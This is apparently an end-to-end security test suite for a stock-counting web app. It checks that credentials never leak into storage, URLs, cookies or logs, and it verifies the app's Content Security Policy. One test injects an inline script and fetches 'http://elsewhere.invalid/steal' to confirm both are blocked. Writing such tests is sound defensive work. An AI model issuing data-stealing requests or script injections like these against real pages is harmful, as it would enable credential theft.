import { createHash } from "node:crypto";
import type { Page, Request } from "@playwright/test";
import { backOffice } from "./support/back_office";
import { cspViolations, watchCspViolations } from "./support/csp";
import { expect, test } from "./support/fixtures";
import { LoginPage, OnboardingPage } from "./support/pages_auth";
import { CountPage, CountsListPage } from "./support/pages_counting";

declare global {
  interface Window {
    /** Hands a text the page shows to the test (bound by `watchPage`). */
    __keepText?: (text: string) => void;
  }
}

/**
 * Collects every text the page shows, however briefly (messages last 4 seconds) and across
 * reloads, and keeps the page's CSP violations.
 */
async function watchPage(page: Page): Promise<Set<string>> {
  const shown = new Set<string>();
  await page.exposeFunction("__keepText", (text: string) => void shown.add(text));
  await watchCspViolations(page);
  await page.addInitScript(() => {
    const keep = () => {
      if (document.body) window.__keepText?.(`text: ${document.body.innerText}`);
      for (const input of document.querySelectorAll("input")) window.__keepText?.(`field: ${input.value}`);
    };
    new MutationObserver(keep).observe(document, {
      subtree: true,
      childList: true,
      characterData: true,
      attributes: true,
    });
  });
  return shown;
}

/** Everything the origin keeps in the browser, as text: local and session storage, IndexedDB, caches. */
function storedEverything(page: Page): Promise<{ texts: string[]; places: string[] }> {
  return page.evaluate(async () => {
    const texts: string[] = [];
    const places: string[] = [];
    const latin1 = (bytes: Uint8Array) => Array.from(bytes, (b) => String.fromCharCode(b)).join("");
    const flatten = (value: unknown): void => {
      if (value instanceof ArrayBuffer) texts.push(latin1(new Uint8Array(value)));
      else if (ArrayBuffer.isView(value))
        texts.push(latin1(new Uint8Array(value.buffer, value.byteOffset, value.byteLength)));
      else if (typeof CryptoKey !== "undefined" && value instanceof CryptoKey)
        texts.push(`CryptoKey extractable=${value.extractable}`);
      else if (value instanceof Blob) texts.push("[blob]");
      else if (Array.isArray(value)) value.forEach(flatten);
      else if (value !== null && typeof value === "object")
        for (const [k, v] of Object.entries(value)) {
          texts.push(k);
          flatten(v);
        }
      else texts.push(String(value));
    };
    for (const storage of [localStorage, sessionStorage]) {
      for (let i = 0; i < storage.length; i++) {
        const key = storage.key(i)!;
        places.push(`storage ${key}`);
        texts.push(key, storage.getItem(key) ?? "");
      }
    }
    const request = <T>(r: IDBRequest<T>) =>
      new Promise<T>((resolve, reject) => {
        r.onsuccess = () => resolve(r.result);
        r.onerror = () => reject(r.error);
      });
    for (const info of await indexedDB.databases()) {
      const db = await request(indexedDB.open(info.name!));
      for (const name of db.objectStoreNames) {
        const store = db.transaction(name, "readonly").objectStore(name);
        const [keys, values] = await Promise.all([request(store.getAllKeys()), request(store.getAll())]);
        places.push(`indexedDB ${info.name}/${name}: ${keys.map(String).join(",")}`);
        flatten(keys);
        flatten(values);
      }
      db.close();
    }
    for (const name of await caches.keys()) {
      const cache = await caches.open(name);
      for (const entry of await cache.keys()) {
        places.push(`cache ${name} ${entry.url}`);
        texts.push(entry.url, await (await cache.match(entry))!.text());
      }
    }
    return { texts, places };
  });
}

test.describe("credentials", () => {
  test("the session and device tokens are kept in the clear in no storage, URL, cookie, text or log", async ({
    page,
    context,
  }) => {
    const shownTexts = await watchPage(page);
    const urls: string[] = [];
    page.on("request", (r) => urls.push(r.url()));
    const logged: string[] = [];
    page.on("console", (message) => logged.push(`${message.type()}: ${message.text()}`));
    let sessionToken: string | null = null;
    page.on("response", async (response) => {
      if (response.url().endsWith("/login") && response.status() === 200) {
        sessionToken = ((await response.json()) as { token: string }).token;
      }
    });

    // # a day's work: enrol, sign in, open a count, scan, look at the profile, reload
    const store = await backOffice.createStore();
    await page.goto("/");
    await new OnboardingPage(page).enrol(store.subdomain, store.deviceToken);
    await new LoginPage(page).tap(store.pin);
    const list = new CountsListPage(page);
    await expect(list.title).toBeVisible();
    await expect.poll(() => sessionToken).not.toBeNull();
    await list.startCount(store.anbars[0].name);
    const count = new CountPage(page);
    await count.typeBarcode(store.products[0].barcode, "2", store.products[0].name, "2.0");
    await page.getByRole("button", { name: "Back" }).click();
    await page.getByRole("button", { name: "Profil" }).click();
    await expect(page.getByText("SESSIYA", { exact: true })).toBeVisible();
    await page.reload();
    await expect(list.title).toBeVisible();

    const secrets = [sessionToken!, store.deviceToken];
    expect(sessionToken!.length).toBeGreaterThanOrEqual(16);

    // * storage: the credential database holds both keys, sealed; nothing holds either value
    const stored = await storedEverything(page);
    expect(stored.places).toContainEqual(
      expect.stringMatching(/^indexedDB velbo-credentials\/values: device_token,token$/),
    );
    expect(stored.texts).toContain("CryptoKey extractable=false");
    for (const secret of secrets) {
      expect(stored.texts.filter((text) => text.includes(secret))).toEqual([]);
    }
    // * cookies, URLs, the address bar, every text ever shown
    const cookies = await context.cookies();
    const shown = [...shownTexts];
    expect(shown.length).toBeGreaterThan(10);
    for (const secret of secrets) {
      expect(cookies.filter((c) => c.value.includes(secret) || c.name.includes(secret))).toEqual([]);
      expect(urls.filter((url) => url.includes(secret))).toEqual([]);
      expect(page.url()).not.toContain(secret);
      expect(shown.filter((text) => text.startsWith("text: ") && text.includes(secret))).toEqual([]);
    }
    // The device token is typed into its field once; the session token is never in any field.
    expect(shown.filter((text) => text.includes(sessionToken!))).toEqual([]);
    // * the app writes no log at all, so none can carry a credential
    expect(logged).toEqual([]);
    expect(await cspViolations(page)).toEqual([]);
  });

  test("no request but the store's carries Authorization: not the version document, not the package", async ({
    page,
  }) => {
    const sent: { url: string; authorization: string | undefined }[] = [];
    const track = async (request: Request) => {
      sent.push({ url: request.url(), authorization: (await request.allHeaders()).authorization });
    };
    page.on("request", (request) => void track(request));

    const store = await backOffice.createStore();
    const key = `security-${test.info().workerIndex}-${Date.now()}`;
    await backOffice.setUpdateDocumentFor(key, {
      latest_build: 99,
      min_build: 0,
      apk_url: backOffice.packageUrl({ size: 4096 }),
    });
    await page.goto("/");
    await new OnboardingPage(page).enrol(store.subdomain, store.deviceToken);
    await new LoginPage(page).tap(store.pin);
    await expect(new CountsListPage(page).title).toBeVisible();

    // # a signed-in start that is offered an update, which is downloaded
    await page.route("**/api/app/version", (route) => route.continue({ url: backOffice.versionUrl(key) }));
    await page.reload();
    const handedOver = page.waitForEvent("download");
    await page.getByRole("dialog").getByRole("button", { name: "İndi yenilə" }).click();
    await handedOver;

    const storeOrigin = `${backOffice.storeUrl(store.subdomain)}/`;
    await expect.poll(() => sent.filter((r) => r.url.includes("/downloads/")).length).toBeGreaterThan(0);
    const withBearer = sent.filter((r) => r.authorization !== undefined);
    expect(withBearer.length).toBeGreaterThan(0);
    expect(withBearer.filter((r) => !r.url.startsWith(storeOrigin))).toEqual([]);
    expect(sent.filter((r) => r.url.includes("/api/app/version")).length).toBeGreaterThan(0);
  });
});

test.describe("content security policy", () => {
  test("the built page allows only its own scripts and requests to the service domain", async ({
    request,
  }) => {
    const html = await (await request.get("/")).text();
    const meta = /<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(html);
    expect(meta, "a CSP meta element in index.html").not.toBeNull();
    const policy = meta![1].replaceAll("&#39;", "'").replaceAll("&quot;", '"').replaceAll("&amp;", "&");
    const directives = new Map(
      policy.split(";").map((part) => {
        const [name, ...sources] = part.trim().split(/\s+/);
        return [name, sources] as const;
      }),
    );
    expect(directives.get("default-src")).toEqual(["'self'"]);
    // Besides its own files, only the page's one inline script (the static copy's), by its hash.
    const inline = [...html.matchAll(/<script>([\s\S]*?)<\/script>/g)].map((match) => match[1]);
    expect(inline).toHaveLength(1);
    const hash = createHash("sha256").update(inline[0]).digest("base64");
    expect(directives.get("script-src")).toEqual(["'self'", `'sha256-${hash}'`, "'wasm-unsafe-eval'"]);
    expect(directives.get("connect-src")).toEqual([
      "'self'",
      `http://${backOffice.domain}`,
      `http://*.${backOffice.domain}`,
    ]);
    expect(directives.get("object-src")).toEqual(["'none'"]);
    // Nothing from anywhere else: every source is a keyword, a local scheme or the service domain.
    for (const [name, sources] of directives) {
      for (const source of sources) {
        expect(`${name} ${source}`).toMatch(
          new RegExp(
            `^${name} ('[a-z-]+'|'sha256-[A-Za-z0-9+/=]+'|data:|blob:|mediastream:|http://(\\*\\.)?${backOffice.domain.replace(".", "\\.")})$`,
          ),
        );
      }
    }
    // The policy comes before any script, so that it governs them all.
    expect(html.indexOf("Content-Security-Policy")).toBeLessThan(html.indexOf("<script"));
  });

  test("blocks an injected inline script and a request to another host", async ({ page }) => {
    await watchPage(page);
    await page.goto("/");
    await expect(new OnboardingPage(page).heading).toBeVisible();
    const outcome = await page.evaluate(async () => {
      const script = document.createElement("script");
      script.textContent = "window.__injected = true";
      document.head.append(script);
      let fetched = "sent";
      try {
        await fetch("http://elsewhere.invalid/steal");
      } catch (error) {
        fetched = String(error);
      }
      return { injected: (window as { __injected?: boolean }).__injected ?? false, fetched };
    });
    expect(outcome).toEqual({ injected: false, fetched: expect.stringContaining("TypeError") });
    await expect
      .poll(() => cspViolations(page))
      .toEqual(["script-src-elem inline", "connect-src http://elsewhere.invalid/steal"]);
  });
});
